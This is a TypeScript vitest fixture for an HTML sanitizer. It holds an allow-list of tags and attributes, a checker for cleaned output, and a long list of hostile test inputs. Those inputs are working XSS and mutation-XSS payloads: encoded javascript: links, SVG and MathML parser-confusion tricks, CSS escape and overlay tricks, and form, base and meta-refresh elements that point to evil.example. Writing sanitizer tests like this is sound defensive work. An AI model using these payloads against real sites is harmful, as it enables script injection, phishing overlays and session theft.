// Terms documents as an attacker would send them to a station, and what a cleaned one may
// hold: the build's cleaner and the browser view's are held to the same table.
import { expect } from 'vitest';

/** Every element the terms allow-list keeps, and every attribute. */
export const KEPT_TAGS = new Set(
  'div span p br h1 h2 h3 h4 h5 h6 ul ol li dl dt dd blockquote em strong b i u s small sub sup table caption thead tbody tfoot tr th td a'.split(
    ' ',
  ),
);
/**
 * One list serves all elements, so a name passes here whatever element carried it: the pairs do
 * not say where an attribute stood. `src`, `srcset`, `id`, `class` and the `on…` handlers are not
 * in it, so one that survives the cleaning fails the check. The names are in lower case and
 * Set.has compares exactly, so callers must hand names over in lower case. `href` and `style` are
 * let in by name only; expectOnlyAllowed judges their values as well.
 */
export const KEPT_ATTRIBUTES = new Set(
  'style lang dir title href target rel start type value colspan rowspan scope'.split(' '),
);

// Documents a station might be sent, each hostile in its own way.
export const HOSTILE_TERMS: [string, string][] = [
  ['a script', '<p>T</p><script>alert(1)</script>'],
  ['an SVG onload', '<svg/onload=alert(1)>'],
  ['a handler with no blank before it', '<img src="x"onerror=alert(1)>'],
  ['a handler on text', '<p onclick="x()" ONMOUSEOVER=y>T</p>'],
  ['a character reference in the scheme', '<a href="java&#115;cript:alert(1)">a</a>'],
  ['a named reference for the colon', '<a href="javascript&colon;alert(1)">a</a>'],
  ['a tab inside the scheme', '<a href="java&Tab;script:alert(1)">a</a>'],
  ['a line break and blanks around the scheme', '<a href="  java\nscript:alert(1)">a</a>'],
  ['a hexadecimal reference', '<a href="&#x6A;avascript:alert(1)">a</a>'],
  ['a data address', '<a href="data:text/html,<script>alert(1)</script>">a</a>'],
  ['a plain-HTTP address', '<a href="http://evil.example/">a</a>'],
  ['a relative address', '<a href="/logout">a</a>'],
  ['an iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['a button formaction', '<button formaction="https://evil.example/">Accept</button>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['a form action', '<form action="https://evil.example/"><input name=p></form>'],
  ['a base address', '<base href="https://evil.example/">'],
  ['a style sheet link', '<link rel=stylesheet href="https://evil.example/x.css">'],
  ['a style overlay', '<style>body::after{content:"";position:fixed;inset:0}</style>'],
  [
    'an inline full-screen overlay',
    '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:url(https://evil.example/fake.png)">x</div>',
  ],
  ['a remote picture', '<img src="https://evil.example/pixel.gif">'],
  ['an object', '<object data="https://evil.example/x.swf"></object>'],
  ['a template', '<template><img src=x onerror=alert(1)></template>'],
  ['MathML with a link', '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>'],
  [
    'a style with an escaped address',
    '<p style="color: red; background: u\\72l(https://evil.example/)">T</p>',
  ],
  ['a comment that closes early', '<!--><img src=x onerror=alert(1)>-->'],
  ['markup in an attribute', '<p title="&quot;><script>alert(1)</script>">T</p>'],
  // Markup that one parser reads as text and another as elements, or as another namespace.
  ['a style inside SVG', '<svg><style><img src=x onerror=alert(1)></style></svg>'],
  ['HTML breaking out of SVG', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  ['a style in MathML text', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  [
    'MathML with an HTML annotation',
    '<math><annotation-xml encoding="text/html"><style><img src=x onerror=alert(1)></style></annotation-xml></math>',
  ],
  [
    'nested forms into MathML',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  ],
  ['a noscript read as text', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['a template inside SVG', '<svg><template><a href="javascript:alert(1)">x</a></template></svg>'],
  ['raw text in an unknown element', '<xmp><p>T</p></xmp><noembed><img src=x onerror=alert(1)>'],
  ['a paragraph in a paragraph, once unwrapped', '<p>A<marquee><p>B</p></marquee></p>'],
  [
    'a link in a link, once unwrapped',
    '<a href="https://a.example/"><marquee><a href="https://b.example/">B</a></marquee></a>',
  ],
  ['a link the table rules nest', '<a href="https://a.example/"><table><a>B</a></table></a>'],
  ['a cell outside a table', '<td>cell</td><th>head</th>'],
  ['a table in a paragraph (quirks)', '<p>A<table><tr><td>B</td></tr></table>'],
  // Addresses: every reference and invisible character of the scheme, other hosts, users.
  ['a line-break reference in the scheme', '<a href="jav&NewLine;ascript:alert(1)">a</a>'],
  ['a raw tab in the scheme', '<a href="java\tscript:alert(1)">a</a>'],
  ['a control character before the scheme', '<a href="\u0001javascript:alert(1)">a</a>'],
  ['a protocol-relative address', '<a href="//evil.example/">a</a>'],
  ['an address with credentials', '<a href="https://kxyz.example@evil.example/">a</a>'],
  ['an address with a password', '<a href="https://u:p@evil.example/">a</a>'],
  [
    'other link attributes',
    '<a href="https://a.example/" target="_top" rel="opener" xlink:href="javascript:alert(1)" ping="https://evil.example/">a</a>',
  ],
  ['a picture set', '<img srcset="https://evil.example/a.png 1x"><p srcset="x">T</p>'],
  // Styles: addresses, expressions, escapes, variables and position by every spelling.
  ['an expression', '<p style="color: expression(alert(1))">T</p>'],
  ['a variable', '<p style="color: var(--x); --x: url(https://evil.example/)">T</p>'],
  ['an escaped property name', '<p style="posit\x069on: fixed; col\x06fr: red">T</p>'],
  ['an escaped value', '<p style="color: \x3a ed">T</p>'],
  ['an image set', '<p style="background-image: image-set(url(https://evil.example/) 1x)">T</p>'],
  ['a comment that hides a semicolon', '<p style="color: red /* ; */ position: fixed">T</p>'],
  ['a referenced colon in a style', '<p style="position&colon; fixed; inset: 0">T</p>'],
];

/** Fails unless a cleaned document's elements and attributes are all of the allow-list's. */
export function expectOnlyAllowed(
  tags: readonly string[],
  attributes: readonly [string, string][],
) {
  // Filtering first and comparing with an empty list makes a failure print the very tags that
  // slipped through, where a plain true or false would not. Case counts: a `tagName` read from an
  // HTML page is in capitals, so "P" would be reported although "p" is kept. Two empty lists pass,
  // so a cleaner that throws the whole document away is not caught here; that needs a check of its
  // own.
  expect(tags.filter((t) => !KEPT_TAGS.has(t))).toEqual([]);
  // The whole pair is kept, so a failure shows the value beside the name. `xlink:href` is another
  // string than `href` and ends up here.
  expect(attributes.filter(([name]) => !KEPT_ATTRIBUTES.has(name))).toEqual([]);
  for (const [name, value] of attributes) {
    if (name === 'href') {
      expect(value).toMatch(/^(https:\/\/|mailto:)/);
      expect(new URL(value).username + new URL(value).password).toBe('');
    }
    // The words are sought anywhere and in either case, so `line-height` and `border-width` fail
    // along with `height` and `width`. The backslash is refused because CSS decodes escapes after
    // a plain word search would have run: 72 is the hexadecimal code of "r", so `u\72l(` is `url(`
    // to the browser, though the text does not hold the word.
    if (name === 'style')
      expect(value).not.toMatch(/url|position|width|height|background|inset|expression|var|\\/i);
  }
}
